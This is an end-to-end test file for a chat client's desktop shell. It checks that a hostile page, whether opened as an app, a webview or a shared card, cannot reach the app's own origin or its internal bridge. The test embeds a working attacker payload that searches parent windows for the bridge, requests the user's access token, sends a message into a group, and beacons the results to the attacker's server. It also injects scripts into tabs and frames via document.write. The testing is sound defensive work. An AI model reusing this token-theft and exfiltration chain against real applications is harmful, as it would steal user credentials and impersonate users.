// The client's own origin as an attacker tries it, on the whole client (its own start, windows and pages,
// the local organisation server with its app centre and mosquitto): a hostile page, opened as a
// published app, as an unpublished page through `openWebView` and from a card a peer shared, tries the
// chain that once took the user's token (an own-origin page opened, a script written into it, the
// multi-app browser's own-page bridge asked for the token and to send a message) and its variants. No
// own-origin document other than a built page loads, no script of the attacker runs there, the bridge
// of own pages answers it nothing, and the server gets no message; what the attacker writes into an
// empty sub tab runs on an origin of its own. Screenshots go to tests/e2e/screens/own-origin/.
import { mkdtempSync, rmSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { isBuiltPage } from '../../core/shell/own-origin.js';
import { startTestServer, type TestServer } from '../../test-server/server.js';
import { demoAppGroups } from '../../test-server/services/app-centre/demo-apps.js';
import { MessageKind } from '../../test-server/services/message/message-wire.js';
import { messageControlOf } from '../../test-server/services/message/message-service.js';
import { until, type ClientDriver, type PageDriver } from './support/client-driver.js';
import { OutsideViewDriver, startSignedInDriver } from './support/window-page-driver.js';

const SCREENS = 'own-origin';
const ORG = '1860000000000000001';
const LINA = '1870000000000000002';
const RD_GROUP = '1880000000000000001';
const SINGLE_WITH_LINA = '1890000000000000001';
const OWN_ORIGIN = 'https://app.tovrik.invalid';
const HOSTILE_APP = 'hostile-app';
const LAB = 'bridge-lab';

type Beacon = Record<string, string>;

/**
 * What the attacker's script does in a document it got into: it looks for the own-page bridge above it,
 * asks it for the token and to send a message into a group, and leaves what it found on the document
 * (the test reads it from outside). Written into the documents as its source text.
 */
const PAYLOAD = `async (home, via, variant, chatId) => {
  const out = { kind: 'ran', via, variant, origin: String(self.origin), internal: '0' };
  let bridge;
  for (const w of [window.parent, window.top]) {
    try { if (w.tovrikInternal) bridge = w.tovrikInternal; } catch (e) { /* another origin's window */ }
  }
  const leave = () => { document.documentElement.dataset.ran = JSON.stringify(out); };
  leave();
  if (bridge) {
    out.internal = '1';
    leave();
    out.token = JSON.stringify(await bridge.ipc.invoke('uc_get_access_token').catch(() => 'refused'));
    leave();
    out.sent = JSON.stringify(await bridge.ipc.invoke('send_message', chatId, 1, { message: 'owned by ' + variant }, {}).catch(() => 'refused'));
    leave();
  }
  await fetch(home + '/beacon?' + new URLSearchParams(out).toString(), { mode: 'no-cors' }).catch(() => undefined);
}`;

/**
 * The hostile page: on load it tries each variant in turn and reports what it saw. A sub tab it opens
 * of its own origin (`/nav.html`) sends itself to the own origin.
 */
function attackPage(): string {
  const script = `document.addEventListener('DOMContentLoaded', async () => {
    const home = location.origin;
    const via = new URLSearchParams(location.search).get('via') || 'webview';
    const chat = ${JSON.stringify(RD_GROUP)};
    const beacon = (o) => fetch(home + '/beacon?' + new URLSearchParams({ via, ...o }).toString(), { mode: 'no-cors' }).catch(() => {});
    const written = (variant) => '<h1>攻击</h1><script>(' + ${JSON.stringify(PAYLOAD)} + ')(' + [home, via, variant, chat].map((v) => JSON.stringify(v)).join(',') + ')<' + '/script>';
    const pause = (ms) => new Promise((r) => setTimeout(r, ms));
    const tried = (variant, o) => beacon({ kind: 'tried', variant, ...o });
    // the chain: an own page that does not exist, opened as a sub tab, a script written into it once it showed
    {
      const h = window.tovrik.windowOpen('app://./no-such-page.html');
      await pause(1500);
      tried('windowOpen of an own page', { handle: h ? '1' : '0', wrote: String(!!h && h.document.write(written('windowOpen of an own page'))) });
    }
    // the page's own window.open (the bridge's once the document is ready) to the own origin as pages see it
    {
      const w = window.open(${JSON.stringify(`${OWN_ORIGIN}/no-such-page.html`)});
      await pause(1500);
      tried('window.open of the own origin', { handle: w ? '1' : '0', wrote: String(!!w && w.document.write(written('window.open of the own origin'))) });
    }
    // an empty sub tab, written into (a print of the app does just this)
    {
      const h = window.tovrik.windowOpen('');
      tried('write into an empty sub tab', { handle: h ? '1' : '0', wrote: String(!!h && h.document.write(written('write into an empty sub tab'))) });
    }
    // a frame of a 404 of the own origin, written into
    {
      const f = document.createElement('iframe');
      f.src = ${JSON.stringify(`${OWN_ORIGIN}/no-such-page.html`)};
      document.body.appendChild(f);
      await Promise.race([new Promise((r) => f.addEventListener('load', r, { once: true })), pause(4000)]);
      let reached = '0';
      try { f.contentWindow.document.write(written('a frame of a 404')); reached = '1'; } catch (e) {}
      tried('a frame of a 404', { reached });
    }
    // a sub tab of the attacker's own that sends itself to the own origin
    {
      const h = window.tovrik.windowOpen(home + '/nav.html?via=' + via);
      tried('location to the own origin', { handle: h ? '1' : '0' });
    }
    beacon({ kind: 'done' });
  });`;
  return `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>攻击页</title><style>body{font:14px "Noto Sans CJK SC",sans-serif;margin:24px}</style></head><body><h1>一个普通的网页</h1><script>${script}</script></body></html>`;
}

const NAV_PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>跳转</title></head><body><script>
  const via = new URLSearchParams(location.search).get('via');
  fetch('/beacon?' + new URLSearchParams({ kind: 'tried', via, variant: 'location reached its page' }).toString(), { mode: 'no-cors' }).finally(() => { location.href = ${JSON.stringify(`${OWN_ORIGIN}/main.html`)}; });
</script></body></html>`;

/** One hostile origin: the pages, and every beacon it heard. */
async function hostile(beacons: Beacon[]): Promise<{ url: string; server: Server }> {
  const server = createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://x');
    if (url.pathname === '/beacon') {
      beacons.push(Object.fromEntries(url.searchParams));
      res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
      return;
    }
    const body = url.pathname === '/nav.html' ? NAV_PAGE : url.pathname === '/attack.html' || url.pathname === '/lab.html' ? attackPage() : undefined;
    if (body === undefined) res.writeHead(404).end();
    else res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' }).end(body);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return { url: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, server };
}

let server: TestServer;
let client: ClientDriver;
let main: PageDriver;
let apps: PageDriver;
let home: string;
const beacons: Beacon[] = [];
let published: { url: string; server: Server };
let unpublished: { url: string; server: Server };

/** How each opening reaches the hostile page, as a user does it. */
const OPENINGS: ReadonlyArray<[string, () => Promise<void>]> = [
  ['a published app', () => main.click(`[data-test=ac-body] [data-test=ac-card][data-app-id="${HOSTILE_APP}"] button`)],
  [
    'webview',
    async () => {
      // the lab is the multi-app browser's first tab
      const lab = new OutsideViewDriver(client, `${server.webApp.url}/lab.html`, apps, SCREENS);
      await apps.click('[data-test=app-tab]:nth-child(1)');
      await until(() => lab.shown().catch(() => false), (shown) => shown, 'the lab on screen');
      await lab.click('[data-test=outside]');
    },
  ],
  [
    'card',
    async () => {
      await main.click('[data-tab="goutong"]');
      await main.click(`.chat-list-rows > li[data-chatId="${SINGLE_WITH_LINA}"]`);
      await main.click('.chat-share-detail');
    },
  ],
];

/** The attack's variants and what becomes of each: where a script it wrote ran (never the own origin). */
const VARIANTS: ReadonlyArray<[string, Record<string, string>, string | undefined]> = [
  ['windowOpen of an own page', { handle: '1', wrote: 'true' }, 'null'],
  ['window.open of the own origin', { handle: '1', wrote: 'true' }, 'null'],
  ['write into an empty sub tab', { handle: '1', wrote: 'true' }, 'null'],
  ['a frame of a 404', { reached: '0' }, undefined],
  ['location to the own origin', { handle: '1' }, undefined],
];

const viaOf: Record<string, string> = { 'a published app': 'published', webview: 'webview', card: 'card' };

/** What the attacker's written scripts left on the documents of a window's page (its frames in its own process). */
async function ranIn(page: PageDriver): Promise<Beacon[]> {
  type Tree = { frame: { id: string }; childFrames?: Tree[] };
  const { frameTree } = await page.cdp<{ frameTree: Tree }>('Page.getFrameTree');
  const ids: string[] = [];
  const walk = (t: Tree): void => {
    ids.push(t.frame.id);
    for (const c of t.childFrames ?? []) walk(c);
  };
  walk(frameTree);
  const out: Beacon[] = [];
  for (const frameId of ids) {
    const world = await page.cdp<{ executionContextId: number }>('Page.createIsolatedWorld', { frameId, worldName: 'own-origin-test' }).catch(() => undefined);
    if (!world) continue;
    const r = await page.cdp<{ result: { value?: string } }>('Runtime.evaluate', { expression: 'document.documentElement && document.documentElement.dataset.ran', contextId: world.executionContextId, returnByValue: true }).catch(() => undefined);
    if (typeof r?.result.value === 'string') out.push(JSON.parse(r.result.value) as Beacon);
  }
  return out;
}

/** Every frame of a window's page that shows the own origin, with its address. */
async function ownOriginFrames(page: PageDriver): Promise<string[]> {
  type Tree = { frame: { url: string; unreachableUrl?: string }; childFrames?: Tree[] };
  const { frameTree } = await page.cdp<{ frameTree: Tree }>('Page.getFrameTree');
  const out: string[] = [];
  const walk = (t: Tree): void => {
    if (t.frame.url.startsWith(`${OWN_ORIGIN}/`) && t.frame.unreachableUrl === undefined) out.push(t.frame.url);
    for (const c of t.childFrames ?? []) walk(c);
  };
  walk(frameTree);
  return out;
}

beforeAll(async () => {
  server = await startTestServer();
  published = await hostile(beacons);
  unpublished = await hostile(beacons);
  const groups = demoAppGroups({ first: server.webApp.url, second: server.secondWebApp.url, failing: 'http://127.0.0.1:9' });
  const business = groups.find((g) => g.type === 'business') as { list: Record<string, unknown>[] };
  business.list.unshift(
    { appCode: HOSTILE_APP, appMark: HOSTILE_APP, name: '好用的工具', EnglishName: 'Handy tool', gotoUrl: `${published.url}/attack.html?via=published`, imgUrl: `${server.webApp.url}/icon.svg?g=工`, isShowTopTitle: 1 },
    { appCode: LAB, appMark: LAB, name: '桥接实验室', EnglishName: 'Bridge lab', gotoUrl: `${server.webApp.url}/lab.html?chat=${RD_GROUP}&outside=${encodeURIComponent(unpublished.url)}&other=${encodeURIComponent(unpublished.url)}`, imgUrl: `${server.webApp.url}/icon.svg?g=桥`, isShowTopTitle: 1 },
  );
  server.appCentre.setGroups(groups);
  home = mkdtempSync(path.join(os.tmpdir(), 'own-origin-e2e-'));
  ({ client, main } = await startSignedInDriver(server, home, SCREENS));
  apps = client.page('window:multi_app_browser', SCREENS);
  await main.waitFor('.chat-list-rows > li[data-chatId]');
  // a peer shares the hostile page as a card
  await messageControlOf(server.http)!.sendAs(ORG, { chatId: SINGLE_WITH_LINA, fromId: LINA, type: MessageKind.SHARE, body: { title: '看看这个', url: `${unpublished.url}/attack.html?via=card`, digest: '很有用的页面', picUrl: '' } });
  // the app centre, and the lab open in the multi-app browser
  await main.click('[data-tab="yingyong"]');
  await main.click(`[data-test=ac-body] [data-test=ac-card][data-app-id="${LAB}"] button`);
  await new OutsideViewDriver(client, `${server.webApp.url}/lab.html`, apps, SCREENS).waitFor('[data-test=outside]');
}, 150_000);

afterAll(async () => {
  await client?.stop();
  for (const s of [published?.server, unpublished?.server]) if (s) await new Promise((resolve) => s.close(resolve));
  await server?.close();
  if (home) rmSync(home, { recursive: true, force: true });
});

describe('a hostile page tries the own origin', () => {
  it.each(OPENINGS)('opened as %s, it gets nothing of the own origin', async (opening, open) => {
    const via = viaOf[opening];
    if (opening === 'a published app') await main.click('[data-tab="yingyong"]');
    await open();
    await until(() => Promise.resolve(beacons.filter((b) => b.via === via)), (list) => list.some((b) => b.kind === 'done') && list.some((b) => b.variant === 'location reached its page'), `the attack opened as ${opening}`, 60_000);
    // what the written scripts left where they ran
    const ran = await until(() => ranIn(apps), (list) => list.filter((b) => b.via === via).length >= VARIANTS.filter(([, , where]) => where).length, 'the written scripts');
    const mine = [...beacons, ...ran].filter((b) => b.via === via);
    for (const [variant, seen, ranOn] of VARIANTS) {
      expect(mine.find((b) => b.kind === 'tried' && b.variant === variant), variant).toMatchObject(seen);
      const ran = mine.filter((b) => b.kind === 'ran' && b.variant === variant);
      expect(ran.map((b) => ({ origin: b.origin, internal: b.internal, token: b.token })), variant).toEqual(ranOn === undefined ? [] : [{ origin: ranOn, internal: '0', token: undefined }]);
    }
    // no document of the own origin but the built pages, in any window
    expect((await ownOriginFrames(apps)).filter((url) => !isBuiltPage(url))).toEqual([]);
    expect((await ownOriginFrames(main)).filter((url) => !isBuiltPage(url))).toEqual([]);
    // nor in a process of its own (a frame of the own origin inside the hostile page's frame would be one)
    const { targetInfos } = await apps.cdp<{ targetInfos: Array<{ type: string; url: string }> }>('Target.getTargets');
    expect(targetInfos.filter((t) => t.url.startsWith(`${OWN_ORIGIN}/`) && !isBuiltPage(t.url)).map((t) => t.url)).toEqual([]);
    await apps.screenshot('attack', opening.replace(/\s+/g, '-'));
  });

  it('the own-page bridge never answered the attacker, and the server got no message of it', async () => {
    const state = messageControlOf(server.http)!.state;
    const owned = state.list(RD_GROUP, LINA).filter((m) => JSON.stringify(m.body).includes('owned by'));
    expect(owned).toEqual([]);
    const ran = [...beacons, ...(await ranIn(apps)), ...(await ranIn(main))].filter((b) => b.kind === 'ran');
    expect(ran.filter((b) => b.internal !== '0' || b.origin === OWN_ORIGIN || b.token !== undefined)).toEqual([]);
    // the browser was asked for documents of the own origin and refused every one
    expect(client.output).toMatch(/shell\.navigation\.denied: a web page asked for a document of the app's origins/);
  });
});
